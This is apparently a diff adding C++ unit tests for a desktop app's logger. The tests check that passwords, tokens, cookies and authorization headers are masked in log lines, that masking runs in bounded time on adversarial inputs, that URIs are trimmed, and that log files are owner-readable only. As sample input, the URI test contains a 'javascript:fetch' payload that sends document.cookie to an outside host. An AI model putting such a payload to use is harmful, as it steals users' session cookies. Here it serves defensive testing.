@@ -9,6 +9,8 @@
 
 #include "logging/capped_file_sink.hpp"
 #include "logging/line_formatter.hpp"
+#include "logging/safe_text.hpp"
+#include "logging/secret_mask.hpp"
 #include "logging/targets.hpp"
 #include "test_support.hpp"
 #include "vqr/desktop/logging.hpp"
@@ -75,12 +77,78 @@ TEST(LogLine, EscapesControlsAndMasksSecrets) {
       {"GET /x?token=abc&page=2 password=hunter2", "GET /x?token=***&page=2 password=***"},
       {R"({"tokenCount":3,"password":null} the cookie file; token expired)",
        R"({"tokenCount":3,"password":null} the cookie file; token expired)"},
+      // The bridge's own header list.
+      {R"(headers [["Authorization","Basic dXNlcjpzM2NyZXQ="], ["Cookie", "sid=c00kie"]])",
+       R"(headers [["Authorization","***"], ["Cookie", "***"]])"},
+      {"Authorization=Basic dXNlcjpzM2NyZXQ= sent", "Authorization=***"},
+      {R"(Cookie: sid="c00kie"; theme=dark)", "Cookie: ***"},
+      {R"(Proxy-Authorization: Digest username="agent", response="6629fae4", nonce="n")"
+       "\\r\\nHost: x",
+       "Proxy-Authorization: ***\\r\\nHost: x"},
+      {"password = hunter2 and more", "password = *** and more"},
+      {R"({"refresh_token":"r1","id_token":"i1","api_token":"a1","client_secret":"c1"})",
+       R"({"refresh_token":"***","id_token":"***","api_token":"***","client_secret":"***"})"},
+      {R"({"newPassword":"n1","oldPassword":"o1","passwordRule":"8+"})",
+       R"({"newPassword":"***","oldPassword":"***","passwordRule":"8+"})"},
+      {"X-Auth-Token: t1\nX-Api-Key: k1\nAccept: */*",
+       "X-Auth-Token: ***\\nX-Api-Key: ***\\nAccept: */*"},
+      {R"({"password":12345678,"token":{"v":"}x","w":[1]},"apiKey":["k1"],"secret":true,"id":7})",
+       R"({"password":"***","token":"***","apiKey":"***","secret":true,"id":7})"},
+      {"GET https://agent:s3cret@api.example:30333/x?page=1 failed",
+       "GET https://***@api.example:30333/x?page=1 failed"},
+      // A stored payload quoted inside a reply, and a script's own notation.
+      {R"({"payload":"{\"password\":\"p\\\"w\",\"n\":1}"})",
+       R"({"payload":"{\"password\":\"***\",\"n\":1}"})"},
+      {"{'password': 'pw', 'user': 'u'}", "{'password': '***', 'user': 'u'}"},
+      {"the Authorization header is missing; see https://api.example/help?topic=token",
+       "the Authorization header is missing; see https://api.example/help?topic=token"},
   };
   for (const auto& [message, shown] : cases) {
     EXPECT_EQ(format(record(message)),
               "[2025-03-07][09:05:01][vqr_desktop_lib][INFO] " + shown + "\n")
         << message;
   }
+}
+
+// Inputs on which a scan that looks back or ahead per byte turns quadratic:
+// the masking reads each byte a bounded number of times, however long the
+// line.
+TEST(LogLine, MaskingReadsEachByteABoundedNumberOfTimes) {
+  const std::string_view units[] = {
+      "\"token\":1,",  // bare values, each followed by one long line
+      "\"token\":1\n",
+      "\"password\":\"\\\\\\\\",  // a string of escapes that never closes
+      "password    ",             // a key whose separator never comes
+      "\"token\" , x",            // a pair that never comes
+      "{[\"token\",{",            // nesting that never closes
+      "http://a:b://c@",          // authorities and user information
+      "http://aaaa",              // an authority without user information
+      "bearer ",                  // a credential that never starts
+      "a\\\"token\\\":x\\\"",     // escaped keys
+      "cookie=a&cookie=b; ",      // header values to the end of a long line
+  };
+  for (std::string_view unit : units) {
+    std::string text;
+    while (text.size() < 200000) text += unit;
+    std::size_t reads = 0;
+    const std::string masked = logging::mask_secrets(text, &reads);
+    EXPECT_LE(reads, logging::kMaxReadsPerByte * text.size()) << unit;
+    EXPECT_LE(masked.size(), 2 * text.size()) << unit;
+    EXPECT_LE(logging::safe_log_text(text).size(), 4 * text.size()) << unit;
+  }
+}
+
+TEST(LogLine, UrisShowWhereTheyLedAndNoMore) {
+  const std::pair<std::string_view, std::string_view> cases[] = {
+      {"https://agent:s3cret@evil.example:8443/a/b?token=t#frag", "https://evil.example:8443/a/b"},
+      {"http://evil.example?next=x", "http://evil.example"},
+      {"vqr://localhost/index.html", "vqr://localhost/index.html"},
+      {"javascript:fetch('https://x/?c='+document.cookie)", "javascript:…"},
+      {"mailto:a@b.example?subject=s3cret", "mailto:…"},
+      {"", "(unreadable uri)"},
+      {"/relative?token=t", "(unreadable uri)"},
+  };
+  for (const auto& [uri, shown] : cases) EXPECT_EQ(loggable_uri(uri), shown) << uri;
 }
 
 class LogTargets : public ::testing::Test {
@@ -155,6 +223,21 @@ TEST_F(LogTargets, OversizedFileAtStartAndOversizedLine) {
   EXPECT_EQ(text, format(record(huge))) << "a line over the limit stands alone";
   (*sink)->log(record("after"));
   EXPECT_EQ(read_bytes(file()), format(record("after")));
+}
+
+// Only the agent's own account reads the log, also one an earlier version
+// left readable by others.
+TEST_F(LogTargets, FileIsReadableByItsOwnerOnly) {
+  std::filesystem::create_directories(file().parent_path());
+  const std::filesystem::path fresh = file().parent_path() / "fresh.log";
+  write_bytes(file(), "old\n");
+  std::filesystem::permissions(file(), std::filesystem::perms(0644));
+  for (const auto& path : {fresh, file()}) {
+    auto sink = logging::CappedFileSink::open(path, kLogFileLimit);
+    ASSERT_TRUE(sink);
+    EXPECT_EQ(std::filesystem::status(path).permissions(), std::filesystem::perms(0600)) << path;
+  }
+  EXPECT_EQ(read_bytes(file()), "old\n");
 }
 
 TEST_F(LogTargets, InstallationFailsWhenDirectoryOrFileCannotBeMade) {
